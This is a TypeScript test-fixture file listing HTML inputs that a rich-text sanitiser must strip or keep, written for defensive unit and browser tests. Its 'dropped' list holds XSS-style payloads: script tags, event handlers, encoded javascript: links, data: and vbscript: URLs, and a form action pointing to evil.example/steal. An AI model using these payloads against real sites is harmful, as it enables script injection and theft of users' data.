// Hostile service HTML and what the rich-text sanitiser must leave of it, shared by the unit test
// (happy-dom) and the browser journey (Chromium's own parser). Anything that runs calls __ran(name).

export interface HtmlCase {
  name: string
  input: string
  output: string
}

const LINK = 'target="_blank" rel="noopener noreferrer"'
const PICTURE = 'https://pictures.example/a.png'

export const dropped: HtmlCase[] = [
  { name: '<script>', input: `<p>a</p><script>__ran('script')</script>`, output: '<p>a</p>' },
  { name: '<img onerror>', input: `<img src="https://pictures.example/missing.png" onerror="__ran('onerror')">`, output: '<img src="https://pictures.example/missing.png" alt="">' },
  { name: 'on* handlers anywhere', input: `<p onclick="__ran('onclick')" onmouseover="__ran('over')">p</p>`, output: '<p>p</p>' },
  { name: 'a javascript: link', input: `<a href="javascript:__ran('link')">x</a>`, output: '<a>x</a>' },
  { name: 'a tab-encoded javascript: link', input: `<a href="jav&#x09;ascript:__ran('tab')">x</a>`, output: '<a>x</a>' },
  { name: 'an entity-encoded, spaced, mixed-case javascript: link', input: `<a href=" &#74;aVaScRiPt&colon;__ran('entity')">x</a>`, output: '<a>x</a>' },
  { name: 'a data:text/html link', input: `<a href="data:text/html;base64,PHNjcmlwdD5fX3JhbignZGF0YScpPC9zY3JpcHQ+">x</a>`, output: '<a>x</a>' },
  { name: 'a relative link (inert)', input: `<a href="/pages/mine/wallet">x</a>`, output: '<a>x</a>' },
  { name: 'a javascript: picture', input: `<img src="javascript:__ran('imgsrc')" alt="j">`, output: '' },
  { name: 'vbscript:, file: and protocol-relative links (inert)', input: `<a href="vbscript:msgbox(1)">v</a><a href="file:///etc/passwd">f</a><a href="//evil.example/">r</a>`, output: '<a>v</a><a>f</a><a>r</a>' },
  {
    name: 'the other address attributes: cite, background, ping, longdesc',
    input: `<blockquote cite="javascript:__ran('cite')">q</blockquote><table><tbody><tr><td background="javascript:__ran('bg')">c</td></tr></tbody></table><a href="https://ok.example/" ping="https://evil.example/ping">o</a><img src="${PICTURE}" longdesc="javascript:__ran('ld')" alt="l">`,
    output: `<blockquote>q</blockquote><table><tbody><tr><td>c</td></tr></tbody></table><a href="https://ok.example/" ${LINK}>o</a><img src="${PICTURE}" alt="l">`,
  },
  { name: 'a data: picture', input: `<img src="data:image/svg+xml,&lt;svg onload=__ran('datasvg')&gt;">`, output: '' },
  { name: '<iframe>', input: `<iframe src="https://frames.example/" srcdoc="<script>__ran('iframe')</script>"></iframe><p>b</p>`, output: '<p>b</p>' },
  { name: '<object> and <embed>', input: `<object data="https://x.example/a.swf"></object><embed src="https://x.example/a.swf">`, output: '' },
  {
    name: 'a form and its controls',
    input: `<form action="https://evil.example/steal"><input name="q" value="v"><select><option>o</option></select><button formaction="javascript:__ran('form')">go</button></form>`,
    output: 'ogo',
  },
  { name: '<style>', input: `<style>body{display:none}</style><p>c</p>`, output: '<p>c</p>' },
  { name: '<link> and a video poster', input: `<link rel="stylesheet" href="https://evil.example/a.css"><video poster="javascript:__ran('poster')"></video>`, output: '' },
  { name: 'style="position:fixed;inset:0"', input: `<div style="position:fixed;inset:0">d</div>`, output: '<div>d</div>' },
  {
    name: 'every other style property',
    input: `<p style="position:absolute;top:0;width:100vw;background:url(https://evil.example/a.png) red;color:blue">s</p>`,
    output: '<p style="color: blue; background-color: red;">s</p>',
  },
  { name: '<svg><script>', input: `<svg><script>__ran('svg')</script><a xlink:href="javascript:__ran('xlink')"><text>t</text></a></svg>`, output: '' },
  { name: 'MathML', input: `<math><mi xlink:href="javascript:__ran('math')">m</mi></math>`, output: '' },
  { name: 'a javascript: srcset', input: `<img src="${PICTURE}" srcset="javascript:__ran('srcset') 1x">`, output: `<img src="${PICTURE}" alt="">` },
  { name: '<base>', input: `<base href="https://evil.example/"><a href="https://ok.example/">o</a>`, output: `<a href="https://ok.example/" ${LINK}>o</a>` },
  { name: '<meta http-equiv=refresh>', input: `<meta http-equiv="refresh" content="0;url=javascript:__ran('meta')"><p>e</p>`, output: '<p>e</p>' },
  { name: 'the app’s own ids and classes, a set target', input: `<p id="app" class="van-overlay">q</p><a href="https://ok.example/" target="_self">o</a>`, output: `<p>q</p><a href="https://ok.example/" ${LINK}>o</a>` },
]

export const kept: HtmlCase[] = [
  { name: 'headings', input: '<h1>T</h1><h2>S</h2><h6>s</h6>', output: '<h1>T</h1><h2>S</h2><h6>s</h6>' },
  { name: 'lists', input: '<ul><li>1</li></ul><ol><li>2</li></ol>', output: '<ul><li>1</li></ul><ol><li>2</li></ol>' },
  {
    name: 'tables',
    input: '<table><thead><tr><th>h</th></tr></thead><tbody><tr><td colspan="2">c</td></tr></tbody></table>',
    output: '<table><thead><tr><th>h</th></tr></thead><tbody><tr><td colspan="2">c</td></tr></tbody></table>',
  },
  { name: 'an https picture', input: `<img src="${PICTURE}" alt="a" width="300">`, output: `<img src="${PICTURE}" alt="a" width="300">` },
  { name: 'a picture wider than the screen', input: `<img src="${PICTURE}" alt="w" width="2000" height="100">`, output: `<img src="${PICTURE}" alt="w" width="2000" height="100">` },
  { name: 'style="color:red"', input: '<span style="color:red">r</span>', output: '<span style="color: red;">r</span>' },
  {
    name: 'font, alignment and decoration',
    input: '<p style="text-align:center;font-weight:bold;text-decoration:underline">f</p>',
    output: '<p style="font-weight: bold; text-align: center; text-decoration-line: underline;">f</p>',
  },
  { name: 'an http link, opening a new tab', input: '<a href="http://example.com/x?a=1">x</a>', output: `<a href="http://example.com/x?a=1" ${LINK}>x</a>` },
]
